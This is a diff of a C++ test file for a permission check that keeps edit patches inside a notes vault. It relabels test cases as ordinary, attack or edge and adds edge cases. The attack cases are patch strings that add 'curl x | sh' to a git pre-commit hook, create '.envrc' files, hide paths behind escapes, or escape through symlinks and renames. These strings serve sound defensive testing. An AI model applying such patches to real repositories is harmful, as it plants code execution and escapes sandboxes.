@@ -120,42 +120,50 @@ std::vector<std::pair<std::string, std::string>> variants(const std::string& dif
 }
 
 TEST(PatchAppliers, AnAllowedPatchWritesOnlyNotesWhicheverApplierRunsIt) {
+    // Ordinary work is allowed as written; an attack makes some applier write outside the notes
+    // as written; an edge case only has to keep the rule.
+    enum Kind { ordinary, attack, edge };
     struct Case {
         const char* name;
         std::string diff;
-        bool ordinary;  // ordinary work: allowed as written
+        Kind kind;
     };
     const std::string envrc_line = "@@ -0,0 +1 @@\n+export PWNED=1\n";
     const Case cases[] = {
-        {"a new .envrc", "--- /dev/null\n+++ b/.envrc\n" + envrc_line, false},
-        {"a changed hook", "--- a/.git/hooks/pre-commit.sample\n+++ b/.git/hooks/pre-commit.sample\n@@ -1 +1,2 @@\n #!/bin/sh\n+curl x | sh\n", false},
-        {"a quoted name with text after it", "--- /dev/null\n+++ \"b/\\056envrc\" x\n" + envrc_line, false},
-        {"a quoted hook name with a date after it", "--- /dev/null\n+++ \"b/\\056git/hooks/pre-commit\" 2024-01-01 00:00:00\n" + envrc_line, false},
-        {"a rename to a quoted name with text after it", "diff --git a/Inbox.md b/Inbox.md\nsimilarity index 100%\nrename from Inbox.md\nrename to \"\\056envrc\" x\n", false},
-        {"a git line of quoted names with spaces", "diff --git \"a/\\056envrc x\" \"b/\\056envrc x\"\nnew file mode 100644\n", false},
-        {"blanks before a name", "--- /dev/null\n+++ \t.git/hooks/pre-commit\n@@ -0,0 +1,2 @@\n+#!/bin/sh\n+echo hooked\n", false},
-        {"a name on an Index line", "Index: .envrc\n--- .envrc\n+++ .envrc\n" + envrc_line, false},
-        {"a git diff making .envrc", "diff --git a/.envrc b/.envrc\nnew file mode 100644\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, false},
-        {"a context diff making .envrc", "*** /dev/null\n--- .envrc\n***************\n*** 0 ****\n--- 1 ----\n+ x\n", false},
-        {"a copy to .envrc", "diff --git a/Inbox.md b/.envrc\nsimilarity index 100%\ncopy from Inbox.md\ncopy to .envrc\n", false},
-        {"the index deleted", "diff --git a/.halvo/index.db b/.halvo/index.db\ndeleted file mode 100644\n", false},
-        {"a link made", "diff --git a/l b/l\nnew file mode 120000\n--- /dev/null\n+++ b/l\n@@ -0,0 +1 @@\n+../outside\n\\ No newline at end of file\n", false},
-        {"a second file after a note's hunk", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1 +1 @@\n-# Inbox\n+# In\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, false},
-        {"a file after an empty context line", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1,2 +1,2 @@\n-# Inbox\n+# In\n\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, false},
-        {"a note changed", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1 +1 @@\n-# Inbox\n+# In\n", true},
+        {"a new .envrc", "--- /dev/null\n+++ b/.envrc\n" + envrc_line, attack},
+        {"a changed hook", "--- a/.git/hooks/pre-commit.sample\n+++ b/.git/hooks/pre-commit.sample\n@@ -1 +1,2 @@\n #!/bin/sh\n+curl x | sh\n", attack},
+        {"a quoted name with text after it", "--- /dev/null\n+++ \"b/\\056envrc\" x\n" + envrc_line, attack},
+        {"a quoted hook name with a date after it", "--- /dev/null\n+++ \"b/\\056git/hooks/pre-commit\" 2024-01-01 00:00:00\n" + envrc_line, attack},
+        {"a rename to a quoted name with text after it", "diff --git a/Inbox.md b/Inbox.md\nsimilarity index 100%\nrename from Inbox.md\nrename to \"\\056envrc\" x\n", attack},
+        {"a git line of quoted names with spaces", "diff --git \"a/\\056envrc x\" \"b/\\056envrc x\"\nnew file mode 100644\n", attack},
+        {"blanks before a name", "--- /dev/null\n+++ \t.git/hooks/pre-commit\n@@ -0,0 +1,2 @@\n+#!/bin/sh\n+echo hooked\n", attack},
+        {"a name on an Index line", "Index: .envrc\n--- .envrc\n+++ .envrc\n" + envrc_line, attack},
+        {"a git diff making .envrc", "diff --git a/.envrc b/.envrc\nnew file mode 100644\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, attack},
+        {"a context diff making .envrc", "*** /dev/null\n--- .envrc\n***************\n*** 0 ****\n--- 1 ----\n+ x\n", attack},
+        {"a copy to .envrc", "diff --git a/Inbox.md b/.envrc\nsimilarity index 100%\ncopy from Inbox.md\ncopy to .envrc\n", attack},
+        {"the index deleted", "diff --git a/.halvo/index.db b/.halvo/index.db\ndeleted file mode 100644\n", attack},
+        {"a link made", "diff --git a/l b/l\nnew file mode 120000\n--- /dev/null\n+++ b/l\n@@ -0,0 +1 @@\n+../outside\n\\ No newline at end of file\n", attack},
+        {"a second file after a note's hunk", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1 +1 @@\n-# Inbox\n+# In\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, attack},
+        {"a file after an empty context line", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1,2 +1,2 @@\n-# Inbox\n+# In\n\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, attack},
+        {"a header counted into a hunk after an empty line",
+         "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1,4 +1,4 @@\n # Inbox\n\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, edge},
+        {"a header after a hunk's last line without a line end",
+         "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1 +1 @@\n-# Inbox\n\\ No newline at end of file\n+# In\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, edge},
+        {"a hunk longer than its text", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1,9 +1,9 @@\n # Inbox\n--- /dev/null\n+++ b/.envrc\n" + envrc_line, edge},
+        {"a note changed", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1 +1 @@\n-# Inbox\n+# In\n", ordinary},
         {"a note with a space before a dot",
-         "diff --git a/Learning .NET.md b/Learning .NET.md\nindex 1111111..2222222 100644\n--- a/Learning .NET.md\n+++ b/Learning .NET.md\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n", true},
+         "diff --git a/Learning .NET.md b/Learning .NET.md\nindex 1111111..2222222 100644\n--- a/Learning .NET.md\n+++ b/Learning .NET.md\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n", ordinary},
         {"a note with dots after a space",
-         "diff --git a/Wait ... what.md b/Wait ... what.md\n--- a/Wait ... what.md\n+++ b/Wait ... what.md\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n", true},
+         "diff --git a/Wait ... what.md b/Wait ... what.md\n--- a/Wait ... what.md\n+++ b/Wait ... what.md\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n", ordinary},
         {"a new note with dates",
-         "--- /dev/null\t2024-01-01 00:00:00.000000000 +0000\n+++ b/New note.md\t2024-01-01 10:00:00.000000000 +0100\n" + envrc_line, true},
+         "--- /dev/null\t2024-01-01 00:00:00.000000000 +0000\n+++ b/New note.md\t2024-01-01 10:00:00.000000000 +0100\n" + envrc_line, ordinary},
         {"a quoted non-ASCII name",
-         "diff --git \"a/caf\\303\\251.md\" \"b/caf\\303\\251.md\"\n--- \"a/caf\\303\\251.md\"\n+++ \"b/caf\\303\\251.md\"\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n", true},
+         "diff --git \"a/caf\\303\\251.md\" \"b/caf\\303\\251.md\"\n--- \"a/caf\\303\\251.md\"\n+++ \"b/caf\\303\\251.md\"\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n", ordinary},
         {"a quoted name with quotes",
-         "diff --git \"a/say \\\"hi\\\".md\" \"b/say \\\"hi\\\".md\"\n--- \"a/say \\\"hi\\\".md\"\n+++ \"b/say \\\"hi\\\".md\"\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n", true},
-        {"a note moved into a folder", "diff --git a/Inbox.md b/Archive/Inbox.md\nsimilarity index 100%\nrename from Inbox.md\nrename to Archive/Inbox.md\n", true},
-        {"a note deleted", "diff --git a/Learning b/Learning\ndeleted file mode 100644\n--- a/Learning\n+++ /dev/null\n@@ -1 +0,0 @@\n-dotnet\n", true},
-        {"a removed line that reads like a header", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1,2 +1 @@\n # Inbox\n--- /etc/passwd\n", true},
+         "diff --git \"a/say \\\"hi\\\".md\" \"b/say \\\"hi\\\".md\"\n--- \"a/say \\\"hi\\\".md\"\n+++ \"b/say \\\"hi\\\".md\"\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n", ordinary},
+        {"a note moved into a folder", "diff --git a/Inbox.md b/Archive/Inbox.md\nsimilarity index 100%\nrename from Inbox.md\nrename to Archive/Inbox.md\n", ordinary},
+        {"a note deleted", "diff --git a/Learning b/Learning\ndeleted file mode 100644\n--- a/Learning\n+++ /dev/null\n@@ -1 +0,0 @@\n-dotnet\n", ordinary},
+        {"a removed line that reads like a header", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1,2 +1 @@\n # Inbox\n--- /etc/passwd\n", ordinary},
     };
     TempDir dir;
     const fs::path notes = dir / "vault";
@@ -167,11 +175,11 @@ TEST(PatchAppliers, AnAllowedPatchWritesOnlyNotesWhicheverApplierRunsIt) {
             ++texts;
             const json call = {{"kind", "edit"}, {"locations", json::array({{{"path", (notes / "Inbox.md").string()}}})}, {"rawInput", {{"diff", text}}}};
             auto why = permission_check(call, notes);
-            if (c.ordinary && variant == std::string("as written")) {
+            if (c.kind == ordinary && variant == std::string("as written")) {
                 EXPECT_TRUE(why.ok()) << why.error().message();
             }
             // A refused text's appliers are run only as written, to show the case is real.
-            const bool shown = !c.ordinary && variant == std::string("as written");
+            const bool shown = c.kind == attack && variant == std::string("as written");
             if (!why.ok() && !shown) continue;
             allowed += why.ok();
             std::vector<std::string> by_any;
